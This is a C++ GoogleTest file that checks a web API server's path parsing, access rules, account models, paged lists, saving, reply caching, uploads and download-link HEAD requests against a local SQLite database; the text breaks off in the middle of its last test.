// The model routes against the running server, over real sockets on 127.0.0.1 and a
// real SQLite file: the path readers and their bad-request replies, the access rule,
// lists and reads, account models, saving, uploads, batch deletion, download links and
// downloads (zips read back by python3), recipe-log confinement and the library routes.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <functional>
#include <thread>
#include <cstdio>

#include "api_fixture.hpp"
#include "command_output.hpp"
#include "hostile_folder.hpp"
#include "test_zip.hpp"
#include "kt_app_lib/server/cookie_session.hpp"
#include "kt_app_lib/web/auth.hpp"
#include "kt_app_lib/web/multipart.hpp"
#include "kt_app_lib/web/request.hpp"
#include "kt_app_lib/web/response.hpp"

namespace app::test {
namespace {

using kt_app_lib::db::Connection;
namespace web_limit = kt_app_lib::web::multipart;

// What python3's zipfile reads in `zip`: one line per entry, "name|method|mode|data".
std::string read_zip(const stdfs::path& dir, const std::string& zip) {
  // The bytes go through a file because zipfile needs something it can seek in. The name is the
  // same on every call, so a test may read several archives one after another, but two reads at
  // once in one folder would overwrite each other.
  const auto file = dir / "read_back.zip";
  write_file(file, zip);
  // testzip() gives None when the checksum of every entry matches, so a damaged archive stops the
  // script before it prints a line. Method 0 means stored. The upper 16 bits of external_attr hold
  // the Unix mode, so a plain file with permissions 0644 prints as 0o100644. decode() wants UTF-8
  // data, and data with line breaks spreads over several output lines.
  const std::string cmd =
      "python3 -c \"import sys,zipfile\nz=zipfile.ZipFile(sys.argv[1])\nassert z.testzip() is None\n"
      "for i in z.infolist(): print(i.filename+'|'+str(i.compress_type)+'|'+oct(i.external_attr>>16)+'|'+"
      "z.read(i).decode())\" " + file.string();
  // An archive without entries prints nothing and gives an empty string. A test that expects this
  // also compares the archive's size, since an empty listing by itself says little.
  return test_support::output_of(cmd);
}

// Adds the two steps of a download to the signed-in fixture: a batch POST that answers with a
// link, and the GET that spends it. They are separate so that a test can follow a link twice, send
// a HEAD first, or change the files in between. The tests that talk to the server check the port
// first, since zero means there is nothing to connect to.
class ModelsApi : public SignedInApi {
 protected:
  ModelsApi() : SignedInApi("models") {}

  // A download link for `body` (a batch with method download), followed: the reply.
  std::string link_for(const std::string& path, const std::string& cookie, const std::string& body) {
    // The checks here are EXPECT because gtest's ASSERT macros return from the function without a
    // value, which a function returning a string cannot do. A failed batch is therefore reported
    // here, and the test goes on with whatever link came out.
    auto r = post(path + "/batch", cookie, body);
    EXPECT_EQ(r.status, 200u) << r.body;
    auto link = at(r.body, {"data", "link"});
    // The link must be absolute, with this server's own port and the very path the batch was
    // posted to, so a link made for one account or kind cannot pass for another's.
    EXPECT_TRUE(link.starts_with("\"http://127.0.0.1:" + std::to_string(port) + path + "/download?uuid=")) << link;
    return link.size() > 2 ? link.substr(1, link.size() - 2) : link;
  }
  HttpReply follow(const std::string& link, const std::string& cookie) {
    const auto at_path = link.find("/api/");
    return get(link.substr(at_path), cookie);
  }
};

// Runs a table of paths as one signed-in account and compares status, error code and, for some,
// the whole body. The rows fix an order too: /api/users/x/setupz has a bad user and a bad model
// and answers 7, the model's code, so the model name is judged before the user id. A lower-case l
// is not the lab's L and answers 5.
TEST_F(ModelsApi, PathReadersAnswerTheirCodes) {
  ASSERT_NE(port, 0);
  const std::string me = std::to_string(jo);
  // The numbers in the paths sit on the edges of the id types. 4294967296 is 2^32, one more than
  // an unsigned 32-bit user id holds, and 2147483648 is 2^31, one more than a signed 32-bit row id
  // holds. One sign before a row id is read as part of the number, so +7 and -3 are valid ids
  // without a row, while two signs in any mix are refused.
  struct Case {
    std::string method, target;
    // Status and code are independent: several refusals travel with status 200 and show just in
    // the code, so each row states both. Code 0 stands for a reply that carries no error code, as
    // the successful ones do.
    unsigned status;
    std::int64_t code;
    std::string body;  // empty: not compared
  } cases[] = {
      {"GET", "/api/users/" + me + "/Setups", 400, 7,
       R"({"message":"invalid model","error":{"code":7,"message":"invalid model"},"status":"error"})"},
      {"GET", "/api/users/" + me + "/setup", 400, 7, ""},
      {"GET", "/api/users/x/setupz", 400, 7, ""},
      {"GET", "/api/users/l/setups", 400, 5, ""},
      {"GET", "/api/users/4294967296/setups", 400, 5, ""},
      {"GET", "/api/users/" + me + "/setups/abc", 400, 4,
       R"({"message":"missing request content","error":{"code":4,"message":"missing request content"},"status":"error"})"},
      {"GET", "/api/users/" + me + "/setups/2147483648", 400, 4, ""},
      {"GET", "/api/users/" + me + "/setups/+-3", 400, 4, ""},
      {"GET", "/api/users/" + me + "/setups/-+3", 400, 4, ""},
      {"GET", "/api/users/" + me + "/setups/++3", 400, 4, ""},
      {"GET", "/api/users/" + me + "/setups/--3", 400, 4, ""},
      {"GET", "/api/users/" + me + "/setups/+7", 200, 0, R"({"message":"successfully fetched user setup","status":"success"})"},
      {"GET", "/api/users/" + me + "/setups/-3", 200, 0, R"({"message":"successfully fetched user setup","status":"success"})"},
      {"GET", "/api/users/" + me + "/info/1", 400, 65535,
       R"({"message":"unknown","error":{"code":65535,"message":"unknown"},"status":"error"})"},
      {"GET", "/api/users/L/setups", 200, 5, R"({"error":{"code":5,"message":"invalid request content"},"status":"error"})"},
      {"GET", "/api/users/" + me + "/setups/999", 200, 0, R"({"message":"successfully fetched user setup","status":"success"})"},
      {"GET", "/api/users/" + me + "/recipe_logs/log", 200, 4, ""},
      {"POST", "/api/users/" + me + "/setups", 400, 65535, ""},
      {"POST", "/api/users/L/permissions", 200, 5, ""},
      {"GET", "/api/info", 400, 7, R"({"message":"invalid model","error":{"code":7,"message":"invalid model"},"status":"error"})"},
      {"GET", "/api/setupz", 200, 7, ""},
      {"GET", "/api/setups/abc", 400, 5, R"({"message":"invalid model","error":{"code":5,"message":"invalid model"},"status":"error"})"},
      {"GET", "/api/users/" + me + "/logs/download", 200, 0, ""},
      {"GET", "/api/users/" + me + "/setupz/download", 200, 7, ""},
  };
  for (const auto& c : cases) {
    // The POST rows all send an empty object, which is valid JSON, so their answers come from the
    // path and not from a body that cannot be parsed.
    auto r = c.method == "GET" ? get(c.target, jo_cookie) : post(c.target, jo_cookie, "{}");
    EXPECT_EQ(r.status, c.status) << c.method << " " << c.target << ": " << r.body;
    EXPECT_EQ(code_of(r), c.code) << c.method << " " << c.target << ": " << r.body;
    if (!c.body.empty()) {
      EXPECT_EQ(r.body, c.body) << c.method << " " << c.target;
    }
  }
}

// Checks who may do what, first by the replies and then by the database. A refusal by the access
// rule is a 200 with error code 1. The second half grants the missing permission and repeats one
// refused request, which shows that the permission was what stopped it.
TEST_F(ModelsApi, AccessSweep) {
  ASSERT_NE(port, 0);
  const std::string kims = users(kim, "/setups");
  struct Case {
    std::string what;
    HttpReply reply;
    bool refused;
  };
  // Each reply is fetched while its row is pushed, so all the requests have been sent, in this
  // order, before the first check runs. A row that changes data therefore affects the rows below
  // it.
  std::vector<Case> cases;
  cases.push_back({"another account's list", get(kims, jo_cookie), true});
  cases.push_back({"the administrator on another account", get(kims, admin_cookie), false});
  cases.push_back({"the lab", get("/api/users/L/setups", jo_cookie), false});
  cases.push_back({"permissions of one's own account",
                   post(users(jo, "/permissions"), jo_cookie, R"({"permissions":{"can_modify_recipes":true}})"), true});
  // Locking, the role and the password request all go through the same info route, so the rule is
  // decided per field: an owner may ask for a password update but may not set their own lock or
  // role.
  cases.push_back({"locking one's own account", post(users(jo, "/info"), jo_cookie, R"({"info":{"locked":true}})"), true});
  cases.push_back({"a role for oneself", post(users(jo, "/info"), jo_cookie, R"({"info":{"role":2}})"), true});
  cases.push_back({"asking for a password update",
                   post(users(jo, "/info"), jo_cookie, R"({"info":{"password_update_requested":true}})"), false});
  cases.push_back({"saving a recipe without the permission",
                   post(users(jo, "/recipes/save"), jo_cookie, R"({"force":0,"name":"r"})"), true});
  // Saving a setup needs no permission, unlike saving a recipe just above with the same kind of
  // body. The pair shows that the rule depends on the kind of model and not on saving as such.
  cases.push_back({"saving a setup", post(users(jo, "/setups/save"), jo_cookie, R"({"force":0,"name":"s"})"), false});
  cases.push_back({"deleting audit events", post(users(jo, "/logs/batch"), jo_cookie, R"({"method":"delete","ids":[1]})"), true});
  // The lab's path is open to jo for reading lists but gives no extra right here: the deletion is
  // refused as on the account's own path. The administrator's deletion at the end of this test
  // uses the same path and succeeds.
  cases.push_back({"deleting audit events through the lab",
                   post("/api/users/L/logs/batch", jo_cookie, R"({"method":"delete","ids":[1]})"), true});
  cases.push_back({"a recipe-log download link without the permission",
                   post(users(jo, "/recipe_logs/batch"), jo_cookie, R"({"method":"download","paths":[]})"), true});
  cases.push_back({"deleting recipe logs without the permission",
                   post(users(jo, "/recipe_logs/batch"), jo_cookie, R"({"method":"delete","paths":[]})"), true});
  // The form has no parts, so there is nothing in it to complain about and the refusal must be the
  // access rule's.
  cases.push_back({"uploading a library", post_form("/api/system/libraries/upload", jo_cookie, {}), true});
  cases.push_back({"deleting libraries", post("/api/system/libraries/delete", jo_cookie, "{}"), true});
  for (const auto& c : cases) {
    EXPECT_EQ(c.reply.status, 200u) << c.what << ": " << c.reply.body;
    // Comparing with code 1 separates the access rule from other failures: a row marked as not
    // refused may still carry some other code and pass, because this test is about permission
    // alone.
    EXPECT_EQ(code_of(c.reply) == 1, c.refused) << c.what << ": " << c.reply.body;
  }
  // A refusal must also leave no trace. The recipe r was not stored and jo is still unlocked,
  // although the replies were fine as HTTP replies.
  EXPECT_EQ(scalar("SELECT count(*) FROM recipe WHERE name = 'r'"), 0);
  EXPECT_EQ(text("SELECT locked FROM user WHERE id = " + std::to_string(jo)), "0");

  // Granted by the administrator, the recipe save goes through.
  auto grant = post(users(jo, "/permissions"), admin_cookie, R"({"permissions":{"can_modify_recipes":true}})");
  EXPECT_EQ(at(grant.body, {"message"}), R"("successfully updated user permissions")") << grant.body;
  auto saved = post(users(jo, "/recipes/save"), jo_cookie, R"({"force":0,"name":"r"})");
  EXPECT_EQ(saved.body, R"({"message":"successfully saved user Recipe: r","status":"success"})");
  auto deleted = post("/api/users/L/logs/batch", admin_cookie, R"({"method":"delete","ids":[1]})");
  EXPECT_EQ(at(deleted.body, {"message"}), R"("successfully deleted system log events")") << deleted.body;
}

// Covers the models that belong to the account itself: info, settings and permissions, including
// accounts that do not exist and bodies that cannot be read.
TEST_F(ModelsApi, AccountModels) {
  ASSERT_NE(port, 0);
  // Two fields change in one request, and each must leave its own audit event. The reply already
  // shows the new values, so the change itself does not wait for the job queue.
  auto locked = post(users(kim, "/info"), admin_cookie, R"({"info":{"locked":true,"role":2}})");
  EXPECT_EQ(at(locked.body, {"data", "info", "locked"}), "true") << locked.body;
  EXPECT_EQ(at(locked.body, {"data", "info", "role"}), "2") << locked.body;
  // The audit events are written by the job queue, after the reply.
  EXPECT_TRUE(wait_for([&] { return scalar("SELECT count(*) FROM log_event WHERE event = 'changed role'") == 1; },
                       std::chrono::seconds(10)));
  // The wait above is for the role event alone. Reading the lock event straight after it relies on
  // that one having been written no later than the role's.
  EXPECT_EQ(text("SELECT detail FROM log_event WHERE event = 'account locked'"),
            "account locked state changed from unlocked  to locked");
  EXPECT_EQ(text("SELECT detail FROM log_event WHERE event = 'changed role'"),
            "changed role from from standard user  to admin");

  auto info = get(users(jo, "/info"), jo_cookie);
  EXPECT_EQ(at(info.body, {"data", "info", "username"}), R"("jo")") << info.body;
  EXPECT_EQ(at(info.body, {"data", "info", "password_hash"}), "<none>") << info.body;
  // An unknown account is no error for info: the reply succeeds with a null. Settings, further
  // down, answer the same id with a 500 because reading them tries to write a row.
  auto nobody = get("/api/users/9999/info", admin_cookie);
  EXPECT_EQ(nobody.body, R"({"data":{"info":null},"message":"successfully fetched user info","status":"success"})");
  // The largest user id is a user id too, one that no account can have.
  auto largest = get("/api/users/4294967295/info", admin_cookie);
  EXPECT_EQ(largest.body, R"({"data":{"info":null},"message":"successfully fetched user info","status":"success"})");
  // The same id passes the path reader of a list and yields an empty page. One more, 4294967296,
  // is refused with code 5 in the test of the path readers.
  auto none_listed = get("/api/users/4294967295/setups", admin_cookie);
  EXPECT_EQ(at(none_listed.body, {"data", "setups"}), "[]") << none_listed.body;
  EXPECT_EQ(at(none_listed.body, {"data", "total_records"}), "0") << none_listed.body;
  auto settings = get(users(jo, "/settings"), jo_cookie);
  EXPECT_EQ(settings.body, R"({"data":{"settings":[]},"message":"successfully fetched user settings","status":"success"})");
  get(users(jo, "/settings"), jo_cookie);
  // Reading settings creates the account's row when there is none. The count after two reads shows
  // both halves of the rule: the first read made a row, and the second found it and did not add
  // another.
  EXPECT_EQ(scalar("SELECT count(*) FROM user_settings WHERE user_id = " + std::to_string(jo)), 1);
  // An account that does not exist: the foreign key refuses its settings row.
  auto ghost = get("/api/users/9999/settings", admin_cookie);
  EXPECT_EQ(ghost.status, 500u) << ghost.body;
  EXPECT_TRUE(at(ghost.body, {"message"}).starts_with(R"("Generic(\"error fetching user settings: )")) << ghost.body;
  auto perms = get(users(jo, "/permissions"), jo_cookie);
  EXPECT_EQ(at(perms.body, {"message"}), R"("successfully fetched user permissions")") << perms.body;
  auto bad = post(users(jo, "/info"), admin_cookie, "{}");
  // This answer is plain text and not the JSON envelope, so the whole body is compared. Column 2
  // is where the two-character body {} ends, the point at which the missing member is noticed.
  EXPECT_EQ(bad.body, "Json deserialize error: missing field `info` at line 1 column 2") << "no member info";
  EXPECT_EQ(bad.status, 400u) << "no member info: " << bad.body;
  auto not_json = post(users(jo, "/info"), admin_cookie, "{nope");
  EXPECT_EQ(not_json.status, 400u) << not_json.body;
}

// Every paged list of an account, and the public list of the same models: its key, its
// texts and its paging block, empty and with a row; and the reply when its table cannot
// be read.
TEST_F(ModelsApi, EveryAccountListAnswersItsKeyAndTexts) {
  ASSERT_NE(port, 0);
  struct Case {
    const char* models;
    const char* key;
    const char* message;
    // Holds an SQL statement with {jo} where the account's id belongs, since the id is known only
    // while the test runs.
    const char* row;    // a row of jo's, inserted after the empty read
    const char* table;  // dropped for the failure
    const char* failure;
    const char* public_failure;  // null: no public list
  };
  const Case cases[] = {
      {"setups", "setups", "successfully fetched user setups",
       "INSERT INTO setup (name, timestamp, public, user_id) VALUES ('s', '2024-03-01T09:30:00+00:00', 0, {jo})",
       "setup", R"x({"message":"Generic(\"error fetching setups\")","status":"error"})x",
       R"x({"message":"Generic(\"Query Error: no such table: setup\")","status":"error"})x"},
      {"layouts", "layouts", "successfully fetched user layouts",
       "INSERT INTO layout (name, timestamp, public, user_id) VALUES ('l', '2024-03-01T09:30:00+00:00', 0, {jo})",
       "layout", R"x({"message":"Generic(\"error fetching layouts\")","status":"error"})x",
       R"x({"message":"Generic(\"Query Error: no such table: layout\")","status":"error"})x"},
      {"recipes", "recipes", "successfully fetched user recipes",
       "INSERT INTO recipe (name, timestamp, public, user_id) VALUES ('r', '2024-03-01T09:30:00+00:00', 0, {jo})",
       "recipe", R"x({"message":"Generic(\"error fetching recipes\")","status":"error"})x",
       R"x({"message":"Generic(\"Query Error: no such table: recipe\")","status":"error"})x"},
      {"logs", "events", "successfully fetched user log events",
       "INSERT INTO log_event (kind, event, timestamp, user_id) VALUES (0, 'login', '2024-03-01T09:30:00+00:00', {jo})",
       "log_event",
       R"x({"message":"Generic(\"error fetching user log events: Orm(Query(\\\"no such table: log_event\\\"))\")","status":"error"})x",
       nullptr},
  };
  // The paging block of an empty first page. The neighbours are counted from the page number
  // alone, so page 1 names 2 and 0 even without records, while both URLs are null. 20 is the page
  // size when the request gives none.
  const std::string block =
      R"("next_url":null,"prev_url":null,"next_page":2,"prev_page":0,"page":1,"per_page":20,)"
      R"("sort_key":null,"sort_order":1,"total_records":0,"total_pages":0})";
  // jo's login is written by the job queue after its reply; the lists start empty.
  ASSERT_TRUE(wait_for([&] { return events("login", jo) == 1; }, std::chrono::seconds(10)));
  exec("DELETE FROM log_event WHERE user_id = " + std::to_string(jo));
  for (const auto& c : cases) {
    const std::string path = users(jo, std::string("/") + c.models);
    const std::string public_path = std::string("/api/") + c.models;
    const auto empty_body = [&](std::string_view message) {
      return std::string(R"({"data":{")") + c.key + R"(":[],)" + block + R"(,"message":")" + std::string(message) +
             R"(","status":"success"})";
    };
    EXPECT_EQ(get(path, jo_cookie).body, empty_body(c.message)) << c.models;
    if (c.public_failure) {
      EXPECT_EQ(get(public_path, jo_cookie).body, empty_body(std::string("successfully fetched public ") + c.models))
          << c.models << ": public";
    }
    std::string row = c.row;
    // The four characters of {jo} are replaced by the id. A statement without the placeholder
    // makes replace throw, so a new case that forgets it fails at once.
    row.replace(row.find("{jo}"), 4, std::to_string(jo));
    exec(row);
    // The same request was answered with an empty list a moment ago. The row must show in the next
    // reply, so a reply kept from before the insert may not be used again.
    auto one = get(path, jo_cookie);
    EXPECT_EQ(at(one.body, {"data", "total_records"}), "1") << c.models << ": " << one.body;
    EXPECT_TRUE(at(one.body, {"data", c.key}).starts_with(R"([{"id":)")) << c.models << ": " << one.body;
    exec(std::string("DROP TABLE ") + c.table);
    // Dropping the table must likewise end the use of the earlier reply. The account's list and
    // the public list of the same model fail with different texts, which is why the table of cases
    // has a field for each.
    auto failed = get(path, jo_cookie);
    EXPECT_EQ(failed.status, 500u) << c.models;
    EXPECT_EQ(failed.body, c.failure) << c.models;
    if (c.public_failure) {
      EXPECT_EQ(get(public_path, jo_cookie).body, c.public_failure) << c.models << ": public";
    }
  }
}

// Follows saved setups through their life: creating, overwriting, refused bodies, live state,
// paging and visibility to others. The steps share one account's rows, and later counts depend on
// how many earlier saves went through.
TEST_F(ModelsApi, SaveListAndRead) {
  ASSERT_NE(port, 0);
  // rest is empty to save by name, or a slash and an id to save onto a given row.
  const auto save = [&](const std::string& rest, const std::string& body) {
    return post(users(jo, "/setups/save" + rest), jo_cookie, body);
  };
  EXPECT_EQ(save("", R"({"force":false,"name":"A","setup":{"x":1}})").body,
            R"({"message":"successfully saved user Setup: A","status":"success"})");
  const auto id = scalar("SELECT id FROM setup WHERE name = 'A'");
  // The name is taken and force is off, so the save is refused with code 3. The outer message
  // explains it and the inner one is null.
  auto taken = save("", R"({"force":0,"name":"A"})");
  EXPECT_EQ(taken.status, 400u);
  EXPECT_EQ(taken.body, R"({"message":"Setup with name A already exists.","error":{"code":3,"message":null},"status":"error"})");
  auto by_id = save("/" + std::to_string(id), R"({"force":0,"name":"A"})");
  EXPECT_EQ(code_of(by_id), 3) << "the name check also runs with an id";
  // With force set, the id picks the row and its fields are replaced, name check or not. The
  // description read back afterwards proves that row A was changed.
  EXPECT_EQ(save("/" + std::to_string(id), R"({"force":1,"name":"A","description":"d"})").status, 200u);
  EXPECT_EQ(text("SELECT description FROM setup WHERE id = " + std::to_string(id)), "d");
  // force means overwrite, not create: an id without a row and a name without a row both answer
  // code 2.
  EXPECT_EQ(code_of(save("/424242", R"({"force":1,"name":"A"})")), 2);
  EXPECT_EQ(code_of(save("", R"({"force":1,"name":"nothing"})")), 2);
  EXPECT_EQ(code_of(post("/api/users/L/setups/save", admin_cookie, R"({"force":0,"name":"A"})")), 5);
  EXPECT_EQ(post(users(jo, "/info/save"), jo_cookie, R"({"force":0})").status, 400u);
  // A name is optional. The message then ends after the colon, and the row is stored with a NULL
  // name; it counts among the records paged below.
  auto nameless = save("", R"({"force":0})");
  EXPECT_EQ(nameless.body, R"({"message":"successfully saved user Setup: ","status":"success"})");

  struct Refused {
    const char* body;
    // A piece of the error text that must appear. The value force marks a row for which the status
    // alone is checked, since the loop skips the text comparison for it.
    const char* part;
  } refused[] = {
      {R"({"name":"B"})", "missing field `force`"},
      {R"({"force":2})", "expected zero or one"},
      {R"({"force":"yes"})", "data did not match any variant of untagged enum BoolOrInt"},
      {R"({"force":0,"mode":"Lab","current":1})", "force"},
      {R"({"force":0,"public":1})", "expected a boolean"},
      {R"([1])", "struct SaveUsersModelRequestPayload"},
  };
  for (const auto& r : refused) {
    auto reply = save("", r.body);
    EXPECT_EQ(reply.status, 400u) << r.body << ": " << reply.body;
    if (std::string_view(r.part) != "force") {
      EXPECT_NE(reply.body.find(r.part), std::string::npos) << r.body << ": " << reply.body;
    }
  }
  // `current` that is no flag is absent; with "sim" the live state fills the setup.
  EXPECT_EQ(save("", R"({"force":0,"name":"C","current":5,"mode":"sim","setup":{"kept":true}})").status, 200u);
  EXPECT_EQ(text("SELECT setup FROM setup WHERE name = 'C'"), R"({"kept":true})");
  EXPECT_EQ(save("", R"({"force":0,"name":"D","current":1,"mode":"sim","setup":{"kept":true}})").status, 200u);
  EXPECT_EQ(text("SELECT setup FROM setup WHERE name = 'D'"), R"({"connections":{},"containers":{},"devices":{}})");
  EXPECT_EQ(text("SELECT sandbox_data FROM setup WHERE name = 'D'"), "null");

  // Brings the account to 26 rows: A, the nameless one, C and D were saved above, and 22 more
  // follow. Refused saves and the forced overwrite of A added none.
  for (int i = 0; i < 22; ++i) save("", R"({"force":0,"name":"n)" + std::to_string(i) + R"("})");
  // Asks for values outside the range to see them pulled in: 5 rows a page becomes 10, and page 0
  // becomes page 1. The 500 asked for further down becomes 100. A page that is no number is
  // refused instead.
  auto page = get(users(jo, "/setups?per_page=5&sort_key=Name&page=0"), jo_cookie);
  EXPECT_EQ(at(page.body, {"data", "per_page"}), "10") << page.body;
  EXPECT_EQ(at(page.body, {"data", "page"}), "1");
  EXPECT_EQ(at(page.body, {"data", "prev_page"}), "0");
  EXPECT_EQ(at(page.body, {"data", "sort_key"}), R"("Name")");
  EXPECT_EQ(at(page.body, {"data", "total_records"}), "26");
  EXPECT_EQ(at(page.body, {"data", "total_pages"}), "26") << "carries the record count";
  auto big = get(users(jo, "/setups?per_page=500"), jo_cookie);
  EXPECT_EQ(at(big.body, {"data", "per_page"}), "100");
  EXPECT_EQ(get(users(jo, "/setups?page=x"), jo_cookie).status, 400u);

  // Another's private row reads as missing; a public one is shown.
  auto kims = post(users(kim, "/setups/save"), kim_cookie, R"({"force":0,"name":"K","public":true})");
  ASSERT_EQ(kims.status, 200u);
  const auto kid = std::to_string(scalar("SELECT id FROM setup WHERE name = 'K'"));
  // jo asks under their own account path for a row that belongs to kim and gets it because it is
  // public. The reverse, kim asking for jo's private row on the public route, yields a reply
  // without data.
  EXPECT_EQ(at(get(users(jo, "/setups/" + kid), jo_cookie).body, {"data", "name"}), R"("K")");
  EXPECT_EQ(at(get("/api/setups/" + kid, jo_cookie).body, {"data", "name"}), R"("K")");
  EXPECT_EQ(at(get("/api/setups/" + std::to_string(id), kim_cookie).body, {"data"}), "<none>");
  auto pub = get("/api/setups", jo_cookie);
  EXPECT_EQ(at(pub.body, {"message"}), R"("successfully fetched public setups")");
  // Of all the setups saved so far, kim's is the one marked public, so the public list counts 1
  // while jo's own list counts 26.
  EXPECT_EQ(at(pub.body, {"data", "total_records"}), "1");
  // The live drawing keeps single precision; a saved model stores it widened.
  const std::string node =
      R"({"centroid":{"x":0.1,"y":0.5},"display":null,"dragEnabled":false,"rotation":0.1,"selected":false,"x":0.1,"y":2})";
  // Puts one container into jo's live drawing, which the save below then copies through current
  // and the sim mode.
  auto drawn = post("/api/app/sandbox/" + std::to_string(jo) + "/update", jo_cookie,
                    R"({"sandbox_data":{"containers":{"1":)" + node + "}}}");
  EXPECT_EQ(drawn.status, 200u) << drawn.body;
  EXPECT_EQ(save("", R"({"force":0,"name":"E","current":1,"mode":"sim"})").status, 200u);
  const auto stored = text("SELECT sandbox_data FROM setup WHERE name = 'E'");
  // 0.1 has no exact binary form. The nearest single-precision number, written out as a double, is
  // 0.10000000149011612, so these digits prove the value passed through single precision. 0.5 and
  // 2 are exact in both forms and would show nothing.
  EXPECT_NE(stored.find(R"("x":0.10000000149011612)"), std::string::npos) << stored;
  EXPECT_NE(stored.find(R"("rotation":0.10000000149011612)"), std::string::npos) << stored;
  EXPECT_EQ(stored.find(R"(0.1,)"), std::string::npos) << "no short single-precision form: " << stored;
}

// A list's reply is kept until the process next writes its database: the same request
// then needs neither a worker nor a query. The session check and the access rule still
// run for every request.
TEST_F(ModelsApi, AListReplyIsKeptUntilTheNextWriteWhileEveryRequestIsStillChecked) {
  ASSERT_NE(port, 0);
  const auto list = users(jo, "/setups");
  const auto total = [&](const std::string& target, const std::string& cookie) {
    return at(get(target, cookie).body, {"data", "total_records"});
  };
  ASSERT_EQ(post(users(jo, "/setups/save"), jo_cookie, R"({"force":0,"name":"A"})").status, 200u);
  // This first read is what puts the reply aside. Its whole body is kept for comparison, so the
  // next identical request can be checked byte for byte.
  const auto first = get(list, jo_cookie);
  ASSERT_EQ(at(first.body, {"data", "total_records"}), "1") << first.body;

  // A row written by another program is not seen while the reply is kept (the program
  // is the only writer of its database): this shows the reply was kept.
  SQLite::Database foreign(db_path.string(), SQLite::OPEN_READWRITE);
  // The insert goes through a connection of the test's own. The server is not told of the write,
  // so its kept reply stays in use even though the file now holds two rows.
  foreign.exec("INSERT INTO setup (name, user_id, public) VALUES ('B', " + std::to_string(jo) + ", 0)");
  EXPECT_EQ(get(list, jo_cookie).body, first.body) << "kept";
  // ?page=1 asks for the page that is the default anyway, yet the text of the target differs, so
  // the query runs and sees both rows.
  EXPECT_EQ(total(list + "?page=1", jo_cookie), "2") << "another target is another reply";
  EXPECT_EQ(total(list, admin_cookie), "2") << "another account's request is another reply";

  // The access rule and the session check run for every request, kept reply or not.
  EXPECT_EQ(code_of(get(list, kim_cookie)), 1) << "another account's list";

  // Any write of the process retires every kept reply: here one to another table.
  ASSERT_EQ(post(users(jo, "/layouts/save"), jo_cookie, R"({"force":0,"name":"L"})").status, 200u);
  EXPECT_EQ(total(list, jo_cookie), "2");
  EXPECT_EQ(total(list, jo_cookie), "2") << "kept again";
  // A logout ends the session on its very next request.
  ASSERT_EQ(post("/api/auth/logout", jo_cookie, "").status, 200u);
  EXPECT_EQ(get(list, jo_cookie).body, kUnauthorized);
}

// An upload takes its name from the file name, not from the JSON inside, and never replaces an
// earlier upload: a taken name gets a suffix instead.
TEST_F(ModelsApi, UploadNamesFromTheStem) {
  ASSERT_NE(port, 0);
  // The id, name and public members differ from what should be stored. The id must be present in
  // the file but is not used for the new row, or three uploads of the same file could not leave
  // three rows.
  const std::string file = R"({"id":7,"name":"other","layout":{"w":1},"public":true})";
  const std::string disposition = R"(Content-Disposition: form-data; name="file"; filename="plate.json")";
  // Each further try adds its number to the name tried last. plate is taken, so plate.1 is tried;
  // on the third upload that is taken too, and .2 is added to it, giving plate.1.2 and not
  // plate.2.
  const std::vector<std::string> expected = {"plate", "plate.1", "plate.1.2"};
  for (const auto& name : expected) {
    auto r = post_form(users(jo, "/layouts/upload"), jo_cookie, {{disposition, file}});
    EXPECT_EQ(r.body, R"({"message":"successfully uploaded layout ')" + name + R"(' to user files","status":"success"})");
  }
  EXPECT_EQ(scalar("SELECT count(*) FROM layout WHERE user_id = " + std::to_string(jo)), 3);
  EXPECT_EQ(text("SELECT layout FROM layout WHERE name = 'plate.1.2'"), R"({"w":1})");
  // Named independently per kind; only the first part with content counts.
  auto setup = post_form(users(jo, "/setups/upload"), jo_cookie,
                         {{disposition, ""}, {disposition, R"({"id":1})"}, {disposition, "not json"}});
  EXPECT_EQ(at(setup.body, {"message"}), R"("successfully uploaded setup 'plate' to user files")") << setup.body;
  // A form without any content is no error: it answers ok and stores nothing.
  auto none = post_form(users(jo, "/setups/upload"), jo_cookie, {{disposition, ""}});
  EXPECT_EQ(none.body, R"({"message":"ok","status":"success"})");
  auto untitled = post_form(users(jo, "/setups/upload"), jo_cookie,
                            {{R"(Content-Disposition: form-data; name="file"; filename=".json")", R"({"id":1})"}});
  EXPECT_EQ(at(untitled.body, {"message"}), R"("successfully uploaded setup '.json' to user files")")
      << "a leading dot is the stem: " << untitled.body;
  // The name in the JSON does not make up for the missing id. The file parses as JSON but not as a
  // setup, and that answers 500 with the parser's text.
  auto no_id = post_form(users(jo, "/setups/upload"), jo_cookie, {{disposition, R"({"name":"x"})"}});
  EXPECT_EQ(no_id.status, 500u);
  EXPECT_TRUE(at(no_id.body, {"message"}).starts_with(R"("Generic(\"invalid setup: )")) << no_id.body;
  EXPECT_EQ(code_of(post_form("/api/users/L/logs/upload", admin_cookie, {})), 5);
  EXPECT_EQ(post_form(users(jo, "/logs/upload"), jo_cookie, {}).status, 400u);
  EXPECT_EQ(code_of(post_form(users(jo, "/setupz/upload"), jo_cookie, {})), 7);
  // Sent by hand because the form must lack its closing boundary line, --b--, so that it ends in
  // the middle of a part.
  auto broken = request(port, "POST", users(jo, "/setups/upload"),
                        {jo_cookie, "Content-Type: multipart/form-data; boundary=b"}, "--b\r\nContent-Disposition: form-data; name=\"f\"\r\n\r\nno end");
  EXPECT_EQ(broken.status, 400u) << "an unreadable form: " << broken.body;
}

// A HEAD of a download link gets the head its GET gets, without a byte of the body (on a
// kept-alive connection the next reply follows the head at once), and leaves the one-use
// key for the GET; so does a HEAD of any other GET route, on a worker or the I/O thread.
TEST_F(ModelsApi, AHeadGetsTheHeadOfItsGetAndSpendsNoKey) {
  ASSERT_NE(port, 0);
  for (auto name : {"Flow A", "Flow B"}) post(users(jo, "/setups/save"), jo_cookie, std::string(R"({"force":0,"name":")") + name + "\"}");
  const auto a = scalar("SELECT id FROM setup WHERE name = 'Flow A'");
  const auto b = scalar("SELECT id FROM setup WHERE name = 'Flow B'");
  const std::string path = users(jo, "/setups");
  // The links are made while the table is filled, one per row, so each key is unspent when its
  // HEAD goes out.
  const auto target_of = [](const std::string& link) { return link.substr(link.find("/api/")); };
  struct Case {
    std::string what, target;
    bool one_use;  // a download key: the GET after the HEAD spends it
  } cases[] = {
      {"one setup", target_of(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "]}")), true},
      {"an archive", target_of(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "," +
                                                               std::to_string(b) + "]}")), true},
      {"the saved setups", path, false},
      {"the device types", "/api/app/devices/types", false},
  };
